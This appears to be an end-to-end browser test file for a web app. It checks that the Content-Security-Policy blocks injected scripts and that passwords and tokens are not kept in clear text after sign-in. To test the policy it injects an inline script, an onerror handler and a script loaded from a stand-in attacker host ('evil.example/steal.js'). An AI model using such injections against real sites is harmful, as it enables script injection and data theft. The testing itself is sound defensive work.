// After signing in, the password and the tokens appear nowhere the page
// keeps in the clear: web storage, cookies, IndexedDB or the console.
import assert from 'node:assert/strict';
import { describe } from 'node:test';

import { flow, waitForPath } from '../support/harness';
import { newAccount, registerAccount } from '../support/platform_api';
import { signIn, startAsGuest } from '../support/steps';

describe('safety', () => {
  flow('the page runs no script but its own: an injected inline script does not run', async (app) => {
    const { page, problems } = app;
    const reply = await page.goto('/');
    // The static host sends the policy (framing refused too) and the page carries it.
    const header = reply?.headers()['content-security-policy'] ?? '';
    assert.match(header, /script-src 'self';/);
    assert.match(header, /frame-ancestors 'none'/);
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    assert.match(meta ?? '', /script-src 'self';/);
    await startAsGuest(page);

    // What a script that slipped into the page would try: inline code, an inline handler,
    // a script from elsewhere.
    await page.evaluate(() => {
      const inline = document.createElement('script');
      inline.textContent = 'window.__injected = "inline"';
      document.head.append(inline);
      const handler = document.createElement('img');
      handler.setAttribute('src', 'data:,');
      handler.setAttribute('onerror', 'window.__injected = "handler"');
      document.body.append(handler);
      const foreign = document.createElement('script');
      foreign.src = 'http://evil.example/steal.js';
      document.head.append(foreign);
    });
    await page.waitForTimeout(500);
    assert.equal(await page.evaluate(() => (window as { __injected?: string }).__injected), undefined);
    // Each refusal was reported (once by the header's policy, once by the meta tag's); they
    // are the only problems, and this flow caused them.
    const refused = problems.filter((p) => p.text.startsWith('Content-Security-Policy violation'));
    assert.deepEqual([...new Set(refused.map((p) => p.text.replace(/ \(at .*\)$/, '')))].sort(), [
      'Content-Security-Policy violation: script-src-attr refused inline',
      'Content-Security-Policy violation: script-src-elem refused http://evil.example/steal.js',
      'Content-Security-Policy violation: script-src-elem refused inline',
    ]);
    // The browser's own console lines about the same refusals go too.
    const ours = (p: { text: string }) =>
      refused.includes(p as never) ||
      p.text.includes('violates the following Content Security Policy directive');
    problems.splice(0, problems.length, ...problems.filter((p) => !ours(p)));
  });

  flow('no password or token is kept in the clear after signing in', async (app) => {
    const { page, context, server, consoleLines } = app;
    const account = newAccount('Layla', 'Nasser');
    account.password = 'Unique-Secret-7731';
    await registerAccount(server, account);

    const secrets = new Set<string>([account.password]);
    page.on('response', async (response) => {
      if (!response.url().includes('/api/users/login/') || response.status() !== 200) return;
      const body = (await response.json().catch(() => ({}))) as Record<string, unknown>;
      for (const key of ['access', 'refresh']) if (typeof body[key] === 'string') secrets.add(body[key]);
    });

    await signIn(page, account.email, account.password);
    assert.ok(secrets.size >= 2, 'the sign-in reply carried no token');
    // A reload passes through the splash, which signs in again from the saved
    // credentials. The app saves them in the background after the sign-in, so a
    // reload at once could come first; a person reloads later than that.
    await page.waitForFunction(credentialsSaved, undefined, { polling: 100, timeout: 5_000 });
    await page.goto('/');
    await waitForPath(page, '/home-screen', 20_000);
    await page.getByText(`Hello, ${account.firstName}`).waitFor();

    const kept = await page.evaluate(dumpPageStorage);
    const cookies = JSON.stringify(await context.cookies());
    const places: [string, string][] = [
      ['localStorage', kept.local],
      ['sessionStorage', kept.session],
      ['IndexedDB', kept.indexedDb],
      ['cookies', cookies],
      ['console', consoleLines.join('\n')],
    ];
    for (const [place, text] of places) {
      for (const secret of secrets) {
        assert.ok(
          !text.includes(secret),
          `${place} holds ${secret === account.password ? 'the password' : 'a token'}`,
        );
      }
    }
  });
});

/** Runs in the page: whether the credential store holds the e-mail and the password. */
async function credentialsSaved(): Promise<boolean> {
  // Opening a database that does not exist yet would create it empty, under the app's feet.
  const name = 'zelvanto-credentials';
  if (!(await indexedDB.databases()).some((info) => info.name === name)) return false;
  const db = await new Promise<IDBDatabase>((resolve, reject) => {
    const request = indexedDB.open(name);
    request.onsuccess = () => resolve(request.result);
    request.onerror = () => reject(request.error);
  });
  try {
    if (!db.objectStoreNames.contains('values')) return false;
    const keys = await new Promise<IDBValidKey[]>((resolve, reject) => {
      const request = db.transaction('values', 'readonly').objectStore('values').getAllKeys();
      request.onsuccess = () => resolve(request.result);
      request.onerror = () => reject(request.error);
    });
    return ['user_email_zelvanto_app', 'user_password_zelvanto_app'].every((key) => keys.includes(key));
  } finally {
    db.close();
  }
}

/** Runs in the page: everything web storage and IndexedDB hold, as text. */
async function dumpPageStorage(): Promise<{ local: string; session: string; indexedDb: string }> {
  const storageText = (storage: Storage) =>
    JSON.stringify(
      Object.fromEntries(
        Array.from({ length: storage.length }, (_, i) => storage.key(i)!).map((k) => [k, storage.getItem(k)]),
      ),
    );
  const decoder = new TextDecoder('utf-8', { fatal: false });
  const asText = (value: unknown): string => {
    if (value instanceof ArrayBuffer) return decoder.decode(value);
    if (ArrayBuffer.isView(value)) return decoder.decode(value as ArrayBufferView);
    if (typeof value === 'string') return value;
    if (value && typeof value === 'object') return Object.values(value).map(asText).join('\n');
    return String(value);
  };
  const parts: string[] = [];
  for (const info of await indexedDB.databases()) {
    if (!info.name) continue;
    const db = await new Promise<IDBDatabase>((resolve, reject) => {
      const request = indexedDB.open(info.name!);
      request.onsuccess = () => resolve(request.result);
      request.onerror = () => reject(request.error);
    });
    for (const storeName of Array.from(db.objectStoreNames)) {
      const rows = await new Promise<unknown[]>((resolve, reject) => {
        const request = db.transaction(storeName, 'readonly').objectStore(storeName).getAll();
        request.onsuccess = () => resolve(request.result);
        request.onerror = () => reject(request.error);
      });
      parts.push(`${info.name}/${storeName}: ${rows.map(asText).join('\n')}`);
    }
    db.close();
  }
  return {
    local: storageText(localStorage),
    session: storageText(sessionStorage),
    indexedDb: parts.join('\n'),
  };
}
